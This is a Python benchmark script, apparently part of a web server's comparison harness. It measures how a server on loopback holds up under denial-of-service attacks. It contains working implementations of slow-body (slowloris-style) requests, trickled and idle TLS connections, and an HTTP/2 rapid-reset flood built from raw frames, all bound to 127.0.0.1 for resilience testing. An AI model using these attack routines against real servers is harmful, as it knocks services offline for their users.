#!/usr/bin/python3
"""Loads on the HTTPS port from many loopback source addresses, with a
legit client's latency measured meanwhile: what `bench/compare` reports in
its rows on slow sign-in bodies, handshake slots and event streams, and what
one can run alone against any server on 127.0.0.1:

  web_attacks.py --port P [--pid PID] --attack NAME [--seconds S] [--cookie C]

Attacks (every attacker connection is refilled as soon as the server
closes it, as a determined client would):
  slow-login    4 addresses x 32 connections: the head of POST /api/login
                announcing 4096 body bytes, then one byte every 4 s;
  slow-options  the same with OPTIONS /api/status;
  one-byte      40 addresses x 8 TCP connections: one TLS byte, then silence;
  trickle       20 addresses x 8 TCP connections: the header of a 512-byte
                TLS handshake record, then one byte of it every 0.1 s;
  idle-tls      100 addresses x 30 TLS connections idle after the handshake;
  streams       96 signed-in event streams (GET /api/events) from 127.0.0.1
                (needs --cookie);
  h2-rapid-reset  4 addresses x 4 HTTP/2 connections (the connection preface,
                ALPN h2 offered) opening streams (GET /api/health) and
                resetting each at once, 100 at a time, for as long as the
                server keeps the connection; the streams the server took on
                are those up to the last its GOAWAY names.

The legit client is 127.0.0.200: a new TLS connection every half second with
one GET /api/health (or GET /api/status with --cookie), each given up to 60 s.
Prints one JSON object: the legit client's latencies (median, 90th
percentile, maximum, failures), the server's CPU seconds over the window and
its RSS before and at the peak (with --pid; with its children, such as
nginx's workers), and the attackers' connection
count (and, for h2-rapid-reset, the streams they opened). Runs only on loopback; the caller provides the private network
namespace (bench/compare does)."""

import argparse
import asyncio
import http.client
import json
import multiprocessing
import os
import signal
import ssl
import statistics
import struct
import threading
import time

LEGIT = "127.0.0.200"
PROBE_EVERY = 0.5
PROBE_TIMEOUT = 60


_CONTEXT = []


def tls_context():
    """One client context per process (making one loads the CA store)."""
    if not _CONTEXT or _CONTEXT[0][0] != os.getpid():
        ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
        ctx.check_hostname = False
        ctx.verify_mode = ssl.CERT_NONE
        _CONTEXT[:] = [(os.getpid(), ctx)]
    return _CONTEXT[0][1]


def sources(count):
    """`count` attacker addresses, 127.0.1.1 onwards (none of them 127.0.0.x)."""
    return [f"127.0.{1 + i // 250}.{1 + i % 250}" for i in range(count)]


# ---------------------------------------------------------------- attackers

async def _wait_closed(reader, seconds=None):
    """True once the server has closed the connection (within `seconds`)."""
    try:
        data = await asyncio.wait_for(reader.read(65536), seconds)
        while data:
            data = await asyncio.wait_for(reader.read(65536), seconds)
        return True
    except asyncio.TimeoutError:
        return False
    except (OSError, ssl.SSLError, asyncio.IncompleteReadError):
        return True


async def slow_body(port, source, head):
    reader, writer = await asyncio.open_connection("127.0.0.1", port, ssl=tls_context(), local_addr=(source, 0),
                                                   server_hostname="localhost")
    try:
        writer.write(head)
        await writer.drain()
        while not await _wait_closed(reader, 4):
            writer.write(b"x")
            await writer.drain()
    finally:
        writer.close()


async def one_byte(port, source):
    reader, writer = await asyncio.open_connection("127.0.0.1", port, local_addr=(source, 0))
    try:
        writer.write(b"\x16")
        await writer.drain()
        await _wait_closed(reader)
    finally:
        writer.close()


async def trickle(port, source):
    reader, writer = await asyncio.open_connection("127.0.0.1", port, local_addr=(source, 0))
    try:
        writer.write(b"\x16\x03\x01\x02\x00")  # a handshake record of 512 bytes
        await writer.drain()
        while not await _wait_closed(reader, 0.1):
            writer.write(b"\x01")
            await writer.drain()
    finally:
        writer.close()


async def idle_tls(port, source):
    reader, writer = await asyncio.open_connection("127.0.0.1", port, ssl=tls_context(), local_addr=(source, 0),
                                                   server_hostname="localhost")
    try:
        await _wait_closed(reader)
    finally:
        writer.close()


async def stream(port, source, cookie):
    reader, writer = await asyncio.open_connection("127.0.0.1", port, ssl=tls_context(), local_addr=(source, 0),
                                                   server_hostname="localhost")
    try:
        writer.write(f"GET /api/events HTTP/1.1\r\nHost: localhost\r\nCookie: {cookie}\r\n\r\n".encode())
        await writer.drain()
        await _wait_closed(reader)
    finally:
        writer.close()


_H2_CONTEXT = []


def h2_context():
    """A client context that offers HTTP/2 (nginx serves it only when it is
    negotiated; corvane negotiates nothing and takes the preface)."""
    if not _H2_CONTEXT or _H2_CONTEXT[0][0] != os.getpid():
        ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
        ctx.check_hostname = False
        ctx.verify_mode = ssl.CERT_NONE
        ctx.set_alpn_protocols(["h2"])
        _H2_CONTEXT[:] = [(os.getpid(), ctx)]
    return _H2_CONTEXT[0][1]


def _frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


# GET /api/health: the static table's GET, https and :path "/" replaced by a
# literal path; :authority localhost.
_H2_BLOCK = b"\x82\x87\x04\x0b/api/health\x01\x09localhost"
_H2_RESETS_PER_WRITE = 100


def _goaway_last_stream(received):
    """The last stream a GOAWAY among the server's frames in `received`
    names, or None."""
    at, last = 0, None
    while at + 9 <= len(received):
        length = int.from_bytes(received[at:at + 3], "big")
        if at + 9 + length > len(received):
            break
        if received[at + 3] == 0x7 and length >= 8:
            last = int.from_bytes(received[at + 9:at + 13], "big") & 0x7FFFFFFF
        at += 9 + length
    return last


async def h2_rapid_reset(port, source, streams):
    """Counts in `streams` the streams the server took on before it ended the
    connection (those up to the last stream its GOAWAY names)."""
    reader, writer = await asyncio.open_connection("127.0.0.1", port, ssl=h2_context(), local_addr=(source, 0),
                                                   server_hostname="localhost")
    received = b""
    try:
        writer.write(b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + _frame(0x4, 0, 0))
        stream = 1
        while stream < 2**31 - 2 * _H2_RESETS_PER_WRITE:
            batch = []
            for _ in range(_H2_RESETS_PER_WRITE):
                batch.append(_frame(0x1, 0x5, stream, _H2_BLOCK))  # HEADERS, END_STREAM | END_HEADERS
                batch.append(_frame(0x3, 0, stream, b"\x00\x00\x00\x08"))  # RST_STREAM CANCEL
                stream += 2
            writer.write(b"".join(batch))
            await writer.drain()
            # What the server sent meanwhile is kept for its GOAWAY; its end
            # ends this connection.
            try:
                while True:
                    data = await asyncio.wait_for(reader.read(65536), 0.001)
                    if not data:
                        return
                    if len(received) < 1 << 20:
                        received += data
            except asyncio.TimeoutError:
                pass
    finally:
        last = _goaway_last_stream(received)
        if last is not None:
            streams.value += (last + 1) // 2
        writer.close()


def plan(name, cookie):
    """(addresses, connections per address, behaviour(port, source))."""
    if name in ("slow-login", "slow-options"):
        method, path = ("POST", "/api/login") if name == "slow-login" else ("OPTIONS", "/api/status")
        head = (f"{method} {path} HTTP/1.1\r\nHost: localhost\r\nContent-Type: application/json\r\n"
                "Content-Length: 4096\r\n\r\n").encode()
        return sources(4), 32, lambda port, src: slow_body(port, src, head)
    if name == "one-byte":
        return sources(40), 8, one_byte
    if name == "trickle":
        return sources(20), 8, trickle
    if name == "idle-tls":
        return sources(100), 30, idle_tls
    if name == "streams":
        return ["127.0.0.1"], 96, lambda port, src: stream(port, src, cookie)
    if name == "h2-rapid-reset":
        return sources(4), 4, None
    raise ValueError(name)


async def _attack(port, pairs, behaviour, deadline, opened):
    async def keep(source):
        while time.monotonic() < deadline:
            opened.value += 1
            try:
                await asyncio.wait_for(behaviour(port, source), max(0.1, deadline - time.monotonic()))
            except (OSError, ssl.SSLError, asyncio.TimeoutError, asyncio.IncompleteReadError):
                await asyncio.sleep(0.01)  # refused: try again at once
    await asyncio.gather(*(keep(source) for source in pairs), return_exceptions=True)


def _attacker(port, name, cookie, share, shares, seconds, opened, streams):
    signal.signal(signal.SIGTERM, signal.SIG_DFL)  # not the parent's handler
    addresses, per, behaviour = plan(name, cookie)
    if behaviour is None:
        behaviour = lambda port, src: h2_rapid_reset(port, src, streams)  # noqa: E731
    pairs = [a for a in addresses for _ in range(per)][share::shares]
    asyncio.run(_attack(port, pairs, behaviour, time.monotonic() + seconds, opened))


# ---------------------------------------------------------------- the legit client and the server's figures

def probe(port, cookie):
    """Seconds one new connection from LEGIT takes for its answer; None when
    it failed."""
    t0 = time.monotonic()
    conn = http.client.HTTPSConnection("127.0.0.1", port, context=tls_context(), timeout=PROBE_TIMEOUT,
                                       source_address=(LEGIT, 0))
    try:
        if cookie:
            conn.request("GET", "/api/status", headers={"Cookie": cookie})
        else:
            conn.request("GET", "/api/health")
        r = conn.getresponse()
        r.read()
        return time.monotonic() - t0 if r.status == 200 else None
    except (OSError, ssl.SSLError, http.client.HTTPException):
        return None
    finally:
        conn.close()


def family(pid):
    """The process and its children (nginx's workers)."""
    try:
        with open(f"/proc/{pid}/task/{pid}/children") as f:
            return [pid] + [int(x) for x in f.read().split()]
    except OSError:
        return [pid]


def cpu_seconds(pid):
    total = 0
    for p in family(pid):
        try:
            with open(f"/proc/{p}/stat") as f:
                fields = f.read().rsplit(")", 1)[1].split()
            total += int(fields[11]) + int(fields[12])
        except OSError:
            pass
    return total / os.sysconf("SC_CLK_TCK")


def rss_mib(pid):
    total = 0
    for p in family(pid):
        try:
            with open(f"/proc/{p}/status") as f:
                for line in f:
                    if line.startswith("VmRSS:"):
                        total += int(line.split()[1])
        except OSError:
            pass
    return total / 1024


def run(port, name, seconds, pid=None, cookie=None, processes=4, warmup=2.0):
    """Runs attack `name` for `seconds` (after `warmup` seconds to build up)
    while the legit client probes; gives the figures as a dict."""
    stream_cookie = cookie if name == "streams" else None
    opened = multiprocessing.Value("q", 0, lock=False)
    streams = multiprocessing.Value("q", 0, lock=False)
    ctx = multiprocessing.get_context("fork")
    shares = 1 if name == "streams" else processes
    attackers = [ctx.Process(target=_attacker,
                             args=(port, name, stream_cookie, i, shares, seconds + warmup, opened, streams))
                 for i in range(shares)]
    before = rss_mib(pid) if pid else 0.0
    for p in attackers:
        p.start()
    time.sleep(warmup)
    cpu0 = cpu_seconds(pid) if pid else 0.0
    peak = [before]
    latencies, failures = [], [0]
    stop = threading.Event()

    def sample():
        while not stop.is_set():
            peak[0] = max(peak[0], rss_mib(pid))
            time.sleep(0.1)

    sampler = threading.Thread(target=sample) if pid else None
    if sampler:
        sampler.start()
    t0 = time.monotonic()
    while time.monotonic() - t0 < seconds:
        started = time.monotonic()
        took = probe(port, cookie)
        if took is None:
            failures[0] += 1
        else:
            latencies.append(took)
        time.sleep(max(0.0, started + PROBE_EVERY - time.monotonic()))
    window = time.monotonic() - t0
    cpu = (cpu_seconds(pid) - cpu0) if pid else 0.0
    stop.set()
    if sampler:
        sampler.join()
    for p in attackers:
        p.join(timeout=PROBE_TIMEOUT + 10)
        if p.is_alive():
            p.terminate()
            p.join()
    lat = sorted(latencies)
    return {
        "attack": name,
        "window_s": round(window, 1),
        "probes": len(lat) + failures[0],
        "failures": failures[0],
        "median_s": round(statistics.median(lat), 3) if lat else None,
        "p90_s": round(lat[int(0.9 * (len(lat) - 1))], 3) if lat else None,
        "max_s": round(lat[-1], 3) if lat else None,
        "cpu_s": round(cpu, 2),
        "rss_before_mib": round(before, 1),
        "rss_peak_mib": round(peak[0], 1),
        "attacker_connections": opened.value,
        "attacker_streams": streams.value,
    }


def main():
    ap = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    ap.add_argument("--port", type=int, required=True)
    ap.add_argument("--pid", type=int)
    ap.add_argument("--attack", required=True,
                    choices=["slow-login", "slow-options", "one-byte", "trickle", "idle-tls", "streams",
                             "h2-rapid-reset"])
    ap.add_argument("--seconds", type=float, default=20)
    ap.add_argument("--cookie", help="a session cookie (name=value): the legit client's and the streams'")
    ap.add_argument("--processes", type=int, default=4, help="attacker processes")
    a = ap.parse_args()
    if a.attack == "streams" and not a.cookie:
        ap.error("streams needs --cookie")
    print(json.dumps(run(a.port, a.attack, a.seconds, a.pid, a.cookie, a.processes)))


if __name__ == "__main__":
    main()
